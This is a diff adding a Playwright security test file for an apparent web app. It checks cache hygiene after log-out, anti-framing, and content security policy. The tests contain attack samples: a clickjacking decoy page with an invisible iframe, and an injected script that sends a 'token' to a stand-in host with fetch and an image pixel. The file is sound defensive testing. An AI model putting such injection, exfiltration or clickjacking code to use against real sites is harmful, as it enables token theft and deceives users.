@@ -1,0 +1,112 @@
+import fs from 'node:fs';
+import os from 'node:os';
+import path from 'node:path';
+
+import { type Page, chromium } from '@playwright/test';
+
+import config from './playwright.config';
+import { expect, test } from './service';
+import { logIn, logOut } from './session';
+
+/**
+ * The addresses whose replies a Chromium profile's disk cache holds. Each entry file of the cache
+ * starts with a 24-byte header whose fourth 32-bit word is the length of the key that follows; the key
+ * ends with the address.
+ */
+function cachedAddresses(profile: string): string[] {
+  const folder = path.join(profile, 'Default', 'Cache', 'Cache_Data');
+  return fs
+    .readdirSync(folder)
+    .filter((name) => /^[0-9a-f]{16}_0$/.test(name))
+    .map((name) => {
+      const entry = fs.readFileSync(path.join(folder, name));
+      return entry
+        .subarray(24, 24 + entry.readUInt32LE(12))
+        .toString('latin1')
+        .split(' ')
+        .at(-1)!;
+    });
+}
+
+test('after a session and a log-out, the browser’s cache holds nothing of the service’s replies', async ({
+  service,
+}) => {
+  const profile = fs.mkdtempSync(path.join(os.tmpdir(), 'velmora-profile-'));
+  try {
+    const context = await chromium.launchPersistentContext(profile, {
+      ...config.use?.launchOptions,
+      baseURL: service.url,
+    });
+    const page = context.pages()[0] ?? (await context.newPage());
+    await logIn(page, 'ravi@velmora.test');
+    await page.getByRole('button', { name: /NIFTY/ }).first().click();
+    await expect(page.getByText('Rationale', { exact: true })).toBeVisible();
+    await page.goBack();
+    for (const tab of ['Plans', 'Inbox', 'Account']) await page.getByRole('tab', { name: tab }).click();
+    await expect(page.getByText('ravi@velmora.test')).toBeVisible();
+    await logOut(page);
+    // The app loaded again, so that the cache holds the page and its bundle: the look below sees entries.
+    await page.goto('/');
+    await expect(page.getByRole('button', { name: 'Create account' })).toBeVisible();
+    await context.close();
+
+    const cached = cachedAddresses(profile);
+    expect(cached.filter((address) => address.includes('/_expo/static/js/'))).not.toEqual([]);
+    expect(cached.filter((address) => address.includes('/api/v1/'))).toEqual([]);
+  } finally {
+    fs.rmSync(profile, { recursive: true, force: true });
+  }
+});
+
+/** Shows a page of `origin` whose only content is an invisible frame of `address`, and that frame. */
+async function framedBy(page: Page, origin: string, address: string) {
+  await page.route(`${origin}/decoy`, (route) =>
+    route.fulfill({
+      contentType: 'text/html',
+      body: `<!doctype html><button>Win a prize</button><iframe src="${address}" style="opacity:0"></iframe>`,
+    }),
+  );
+  await page.goto(`${origin}/decoy`);
+  return page.frames().find((frame) => frame !== page.mainFrame())!;
+}
+
+test.describe('no page frames the app or the service’s pages', () => {
+  // Another origin: another site; another port of the same host: the same site.
+  for (const origin of ['http://elsewhere.test', 'http://127.0.0.1:9']) {
+    for (const address of ['/ideas/9', '/account']) {
+      test(`${address}, framed by ${origin}`, async ({ service, context }) => {
+        // The browser reports the refusal on the framing page, which is not the app.
+        const page = await context.newPage();
+        const frame = await framedBy(page, origin, `${service.url}${address}`);
+        await expect.poll(() => frame.url()).toMatch(/^chrome-error:/);
+        expect(await frame.locator('body').innerText()).not.toMatch(/Velmora|Sign in/);
+      });
+    }
+  }
+});
+
+test('a script that gets into the page neither runs nor sends anything elsewhere', async ({ context }) => {
+  // The browser reports each refusal, which is the point here: a page other than the checked one.
+  const page = await context.newPage();
+  let reached = 0;
+  await page.route('http://elsewhere.test/**', (route) => {
+    reached += 1;
+    return route.fulfill({ body: 'ok' });
+  });
+  await page.goto('/');
+  await expect(page.getByRole('button', { name: 'Create account' })).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const injected = document.createElement('script');
+    injected.textContent = 'window.injectedRan = true';
+    document.head.append(injected);
+    const image = new Image();
+    image.src = 'http://elsewhere.test/pixel';
+    const sent = await fetch('http://elsewhere.test/collect', { method: 'POST', body: 'token' }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    return { ran: (window as { injectedRan?: boolean }).injectedRan === true, sent };
+  });
+  expect(outcome).toEqual({ ran: false, sent: 'refused' });
+  expect(reached).toBe(0);
+});
